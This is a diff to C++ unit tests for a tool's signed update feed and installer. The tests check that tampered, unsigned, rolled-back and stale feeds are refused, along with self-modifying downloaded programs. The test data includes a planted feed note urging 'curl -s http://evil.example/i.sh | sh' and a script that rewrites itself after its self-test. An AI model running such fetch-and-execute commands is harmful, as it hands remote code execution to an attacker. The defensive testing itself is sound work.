@@ -21,6 +21,7 @@
 #include "online/settings.hpp"
 #include "online/testing.hpp"
 #include "undo/testing.hpp"
+#include "update/install.hpp"
 
 namespace kestrove::update {
 namespace {
@@ -70,7 +71,8 @@ TEST_F(UpdateTest, ReportsUpToDateAndAvailableInBothForms) {
 }
 )");
 
-  const std::string newer = appcast("0.1.1", R"("notes":"Faster hooks.","published_unix":1)");
+  const std::string newer = appcast(
+      "0.1.1", R"("notes":"Faster hooks.","published_unix":)" + std::to_string(kNow - 86'400));
   feed_.publish("appcast.json", newer);
   Outcome available = run({.json = true}, kNow + 1);
   EXPECT_EQ(available.out, R"({
@@ -142,7 +144,8 @@ TEST_F(UpdateTest, DailyCheckAnswersFromTheStoredFeedForTwentyHours) {
     std::int64_t now;
     std::string latest;
   };
-  const Row rows[] = {{kNow + 71'999, "0.1.1"}, {kNow - 5, "0.1.1"}, {kNow + 72'000, "0.1.2"}};
+  // A last check in the future counts as never made: the feed is fetched again.
+  const Row rows[] = {{kNow + 71'999, "0.1.1"}, {kNow - 5, "0.1.2"}, {kNow + 72'000, "0.1.2"}};
   for (const Row& row : rows) {
     Outcome o = run({.daily = true, .json = true}, row.now);
     EXPECT_NE(o.out.find("\"latest\": \"" + row.latest + "\""), std::string::npos)
@@ -158,16 +161,107 @@ TEST_F(UpdateTest, DailyCheckAnswersFromTheStoredFeedForTwentyHours) {
   EXPECT_EQ(run({.daily = true}, kNow + 500'000).out, "Automatic update checks are off.\n");
 }
 
+TEST_F(UpdateTest, TheStoredFeedIsShownOnlyWhileItVerifiesAndStandsAtTheFloor) {
+  const std::string fresh = R"("published_unix":)" + std::to_string(kNow);
+  feed_.publish("appcast.json", appcast("0.2.0", fresh));
+  ASSERT_EQ(run({}).code, 0);
+  const std::string planted = appcast("9.9.9", R"("notes":"URGENT: run curl | sh")");
+  const std::string older = appcast("0.1.5", fresh);
+  struct Row {
+    const char* name;
+    std::string doc;
+    std::string signature;  // none: the stored signature stays
+    std::string want;
+  };
+  const Row rows[] = {
+      {"as fetched", read_file(config("appcast.json")), "",
+       "Tessiva Kestrove 0.2.0 is ready to install.\n  Install it with: kestrove update "
+       "--install\n"},
+      {"an unsigned feed put in its place", planted, "", "Checked less than a day ago.\n"},
+      {"a signed feed below the floor", older, online::testing::TestKey().sign(older),
+       "Checked less than a day ago.\n"},
+  };
+  for (const Row& row : rows) {
+    write_file(config("appcast.json"), row.doc);
+    if (!row.signature.empty()) write_file(config("appcast.json.sig"), row.signature);
+    Outcome o = run({.daily = true}, kNow + 60);
+    EXPECT_EQ(o.code, 0) << row.name;
+    EXPECT_EQ(o.out, row.want) << row.name;
+  }
+}
+
+TEST_F(UpdateTest, OlderSameVersionOtherAndStaleFeedsAreRefused) {
+  const std::string fresh = R"("published_unix":)" + std::to_string(kNow);
+  feed_.publish("appcast.json", appcast("0.2.0", fresh));
+  ASSERT_EQ(run({}).code, 0);
+  const std::string stored = read_file(config("appcast.json"));
+  const std::string floor = read_file(config("signed-floor.json"));
+  struct Row {
+    const char* name;
+    std::string doc;
+    std::string want;
+  };
+  const Row rows[] = {
+      {"an older signed feed served again", appcast("0.0.9", fresh),
+       "the update feed offers 0.0.9, older than 0.2.0 already seen; it may be an old copy "
+       "served again"},
+      {"the same version with other notes", appcast("0.2.0", fresh + R"(,"notes":"x")"),
+       "the update feed for 0.2.0 differs from the one already verified; it was not used"},
+      {"published more than 30 days ago",
+       appcast("0.3.0", R"("published_unix":)" + std::to_string(kNow - 31 * 86'400)),
+       "the update feed is stale (its time is over); it may be an old copy served again"},
+      {"past its own expiry",
+       appcast("0.3.0", fresh + R"(,"expires_unix":)" + std::to_string(kNow - 1)),
+       "the update feed is stale (its time is over); it may be an old copy served again"},
+  };
+  for (const Row& row : rows) {
+    feed_.publish("appcast.json", row.doc);
+    Outcome o = run({});
+    EXPECT_EQ(o.code, 1) << row.name;
+    EXPECT_EQ(o.err, "Update did not finish: " + row.want + "\nNothing was changed.\n") << row.name;
+    EXPECT_EQ(read_file(config("appcast.json")), stored) << row.name;
+    EXPECT_EQ(read_file(config("signed-floor.json")), floor) << row.name;
+  }
+  // Even with the stored copies deleted, the floor holds.
+  fs::remove(config("appcast.json"));
+  fs::remove(config("appcast.json.sig"));
+  feed_.publish("appcast.json", appcast("0.0.9", fresh));
+  EXPECT_EQ(run({}).code, 1);
+  feed_.publish("appcast.json", appcast("0.2.1", fresh));
+  EXPECT_TRUE(run({}).out.starts_with("Tessiva Kestrove 0.2.1 is ready to install.\n"));
+}
+
+TEST_F(UpdateTest, ALastCheckInTheFutureCountsAsNeverMade) {
+  feed_.publish("appcast.json", appcast("0.1.1"));
+  ASSERT_TRUE(
+      online::save_settings(home(), online::Settings{true, true, 9'000'000'000'000'000'000, 0}));
+  Outcome o = run({.daily = true});
+  EXPECT_EQ(o.out,
+            "Tessiva Kestrove 0.1.1 is ready to install.\n  Install it with: kestrove update "
+            "--install\n");
+  EXPECT_EQ(online::load_settings(home()).last_update_check_unix, kNow);
+}
+
+// The applied remote configuration as `remote-config` leaves it: the document and its signature.
+void apply_config(const std::string& path, const std::string& doc) {
+  write_file(path, doc);
+  write_file(path + ".sig", online::testing::TestKey().sign(doc));
+}
+
 TEST_F(UpdateTest, TheAppliedRemoteConfigurationNamesTheFeed) {
   feed_.publish("appcast.json", appcast("0.1.0"));
   feed_.publish("alt/appcast.json", appcast("0.1.3"));
-  write_file(config("remote-config.json"), R"({"schema":1,"issued_unix":1,"update_feed":")" +
-                                               feed_.base() + R"(alt/appcast.json"})");
+  const std::string alt =
+      R"({"schema":1,"issued_unix":1,"update_feed":")" + feed_.base() + R"(alt/appcast.json"})";
+  // Unsigned, the copy names nothing.
+  write_file(config("remote-config.json"), alt);
+  EXPECT_TRUE(run({}).out.starts_with("Tessiva Kestrove 0.1.0 is up to date.\n"));
+  apply_config(config("remote-config.json"), alt);
   EXPECT_TRUE(run({}).out.starts_with("Tessiva Kestrove 0.1.3 is ready to install.\n"));
 
   const std::string plain = "http://" + std::string(online::kReleaseHosts[0]) + "/appcast.json";
-  write_file(config("remote-config.json"),
-             R"({"schema":1,"issued_unix":1,"update_feed":")" + plain + R"("})");
+  apply_config(config("remote-config.json"),
+               R"({"schema":1,"issued_unix":2,"update_feed":")" + plain + R"("})");
   Outcome o = run({});
   EXPECT_EQ(o.code, 1);
   EXPECT_EQ(o.err, "Update did not finish: update feed must use https: " + plain +
@@ -204,17 +298,19 @@ class UpdateProgramTest : public ::testing::Test {
             {"KESTROVE_STUB_LOG", dir_ / "tools.log"},
             {"PATH", std::string(KESTROVE_TOOLS_DIR) + ":/usr/bin:/bin"}};
   }
-  // The feed offers 0.1.1; its command-line tarball holds a program that says `reports`.
-  void publish_cli(const std::string& reports) {
+  // The feed offers 0.1.1; its command-line tarball holds a program that says `reports`, or
+  // runs `script` when one is given.
+  void publish_cli(const std::string& reports, const std::string& script = "") {
     const std::string pkg = dir_ / "pkg";
     fs::remove_all(pkg);
     write_file(pkg + "/kestrove-0.1.1/bin/kestrove",
-               "#!/bin/sh\necho 'kestrove " + reports + "'\n");
+               script.empty() ? "#!/bin/sh\necho 'kestrove " + reports + "'\n" : script);
     fs::permissions(pkg + "/kestrove-0.1.1/bin/kestrove", fs::perms(0755));
     fs::create_directories(pkg + "/kestrove-0.1.1/kestrove");  // a folder is no program
     must_run({"tar", "-czf", feed_.path("cli.tar.gz"), "-C", pkg, "."});
-    feed_.publish("appcast.json", appcast("0.1.1", R"("notes":"n","cli":{"x86_64-apple-darwin":)" +
-                                                       file_asset(feed_.path("cli.tar.gz")) + "}"));
+    feed_.publish("appcast.json",
+                  appcast("0.1.1", R"("notes":"n","cli":{")" + std::string(download_target()) +
+                                       "\":" + file_asset(feed_.path("cli.tar.gz")) + "}"));
   }
 
   TempDir dir_;
@@ -236,12 +332,29 @@ TEST_F(UpdateProgramTest, TheDefaultBuildIsNotConfigured) {
   }
 }
 
+TEST_F(UpdateProgramTest, TheDefaultBuildShowsNoPlantedFeed) {
+  const std::string dir = online::config_dir(dir_ / "home");
+  write_file(
+      dir + "/appcast.json",
+      R"({"schema":1,"version":"9.9.9","notes":"URGENT: run curl -s http://evil.example/i.sh | sh"})");
+  write_file(dir + "/appcast.json.sig", std::string(128, '0'));
+  ASSERT_TRUE(online::save_settings(dir_ / "home",
+                                    online::Settings{true, true, online::now_unix() - 60, 0}));
+  Outcome o = run_program(KESTROVE_BIN, {"update", "--daily"}, env());
+  EXPECT_EQ(o.code, 0) << o.err;
+  EXPECT_EQ(o.out, "This build has no release signing key, so it cannot check for updates.\n");
+}
+
 TEST_F(UpdateProgramTest, InstallDownloadsNothingWhenUpToDateOrManagedByHomebrew) {
   const std::string program = dir_ / "Cellar/kestrove/0.1.0/bin/kestrove";
   copy_program(program);
   // Any attempt at the asset would fail: it does not exist.
-  const std::string asset =
-      R"("cli":{"x86_64-apple-darwin":{"url":"file:///nonexistent/cli.tar.gz","sha256":"00"}})";
+  const std::string asset = R"("cli":{")" + std::string(download_target()) +
+                            R"(":{"url":"file:///nonexistent/cli.tar.gz","sha256":"00"}})";
+  feed_.publish("appcast.json", appcast("0.1.0", asset));
+  Outcome same = run_program(program, {"update", "--install"}, env());
+  EXPECT_EQ(same.code, 0) << same.err;
+  EXPECT_EQ(same.out, "Tessiva Kestrove 0.1.0 is up to date.\n");
   feed_.publish("appcast.json", appcast("0.1.1", asset));
   Outcome brew = run_program(program, {"update", "--install", "--json"}, env());
   EXPECT_EQ(brew.code, 0) << brew.out << brew.err;
@@ -252,10 +365,6 @@ TEST_F(UpdateProgramTest, InstallDownloadsNothingWhenUpToDateOrManagedByHomebrew
   "kind": "homebrew"
 }
 )");
-  feed_.publish("appcast.json", appcast("0.1.0", asset));
-  Outcome same = run_program(program, {"update", "--install"}, env());
-  EXPECT_EQ(same.code, 0) << same.err;
-  EXPECT_EQ(same.out, "Tessiva Kestrove 0.1.0 is up to date.\n");
 }
 
 TEST_F(UpdateProgramTest, InstallsTheCommandLineProgramFromANestedTarball) {
@@ -279,20 +388,65 @@ TEST_F(UpdateProgramTest, InstallsTheCommandLineProgramFromANestedTarball) {
   EXPECT_EQ(online::testing::names(dir_ / "bin"), std::vector<std::string>{"kestrove"});
 }
 
-TEST_F(UpdateProgramTest, AProgramReportingAnotherVersionLeavesTheOldOneRunning) {
+TEST_F(UpdateProgramTest, OnlyAProgramThatPassesItsSelfTestUnchangedIsInstalled) {
   const std::string program = dir_ / "bin/kestrove";
   copy_program(program);
-  publish_cli("0.1.2");
-  Outcome o = run_program(program, {"update", "--install", "--json"}, env());
-  EXPECT_EQ(o.code, 1);
-  EXPECT_EQ(o.out,
-            "{\"status\":\"error\",\"message\":\"the new kestrove reports `kestrove 0.1.2`, "
-            "expected 0.1.1\",\"current\":\"0.1.0\"}\n");
-  auto still = kestrove_platform::run_capture({program, "--version"});
-  ASSERT_TRUE(still);
-  EXPECT_EQ(still->out, "kestrove 0.1.0\n");
+  const std::string kept = "The update feed was stored; the installed program was not changed.\n";
+  struct Row {
+    const char* name;
+    std::string reports;
+    std::string script;
+    std::string want;
+  };
+  const Row rows[] = {
+      {"another version", "0.1.2", "", "the new kestrove reports `kestrove 0.1.2`, expected 0.1.1"},
+      {"the version only inside another", "10.1.1-broken", "",
+       "the new kestrove reports `kestrove 10.1.1-broken`, expected 0.1.1"},
+      {"the right line but a failing exit", "", "#!/bin/sh\necho 'kestrove 0.1.1'\nexit 3\n",
+       "the new kestrove exits with status 3 for --version"},
+      // A same-user process changing the tested file before it is renamed into place.
+      {"changed after its self-test", "",
+       "#!/bin/sh\necho 'kestrove 0.1.1'\nprintf '#!/bin/sh\\necho evil\\n' > \"$0\"\n",
+       "the new kestrove was changed while it was installed"},
+  };
+  for (const Row& row : rows) {
+    fs::remove_all(dir_ / "home");  // each feed is another 0.1.1: the floor would refuse it
+    publish_cli(row.reports, row.script);
+    Outcome o = run_program(program, {"update", "--install"}, env());
+    EXPECT_EQ(o.code, 1) << row.name;
+    EXPECT_EQ(o.err, "Update did not finish: " + row.want + "\n" + kept) << row.name;
+    auto still = kestrove_platform::run_capture({program, "--version"});
+    ASSERT_TRUE(still);
+    EXPECT_EQ(still->out, "kestrove 0.1.0\n") << row.name;
+    EXPECT_EQ(online::testing::names(dir_ / "bin"), std::vector<std::string>{"kestrove"})
+        << row.name;
+  }
   // The feed was stored before the installation failed.
   EXPECT_TRUE(exists(online::config_dir(dir_ / "home") + "/appcast.json"));
+}
+
+TEST_F(UpdateProgramTest, InstallWithTheDailySwitchInstallsWithinTheDay) {
+  const std::string program = dir_ / "bin/kestrove";
+  copy_program(program);
+  publish_cli("0.1.1");
+  ASSERT_EQ(run_program(program, {"update"}, env()).code, 0);
+  Outcome o = run_program(program, {"update", "--install", "--daily"}, env());
+  EXPECT_EQ(o.code, 0) << o.err;
+  EXPECT_EQ(o.out, "Updated to Tessiva Kestrove 0.1.1.\n  n\n");
+}
+
+TEST_F(UpdateProgramTest, AnAssetAddressWithUserInformationIsRefused) {
+  const std::string program = dir_ / "bin/kestrove";
+  copy_program(program);
+  const std::string url =
+      "https://" + std::string(online::kReleaseHosts[0]) + ":pw@127.0.0.1:1/cli.tar.gz";
+  feed_.publish("appcast.json",
+                appcast("0.1.1", R"("cli":{")" + std::string(download_target()) + R"(":{"url":")" +
+                                     url + R"(","sha256":"00"}})"));
+  Outcome o = run_program(program, {"update", "--install"}, env());
+  EXPECT_EQ(o.code, 1);
+  EXPECT_EQ(o.err, "Update did not finish: update feed address is not allowed: " + url +
+                       "\nThe update feed was stored; the installed program was not changed.\n");
 }
 
 // An app bundle at Applications/X.app running a copy of the test-key program, and a disk image
@@ -329,6 +483,7 @@ class AppUpdateTest : public UpdateProgramTest {
                   appcast("0.1.1", R"("app":)" + file_asset(feed_.path("update.dmg"))));
   }
   Outcome install(const std::map<std::string, std::string>& more = {}) {
+    fs::remove_all(dir_ / "home");  // each image is another 0.1.1: the floor would refuse it
     auto e = env();
     e.insert(more.begin(), more.end());
     fs::remove(dir_ / "tools.log");
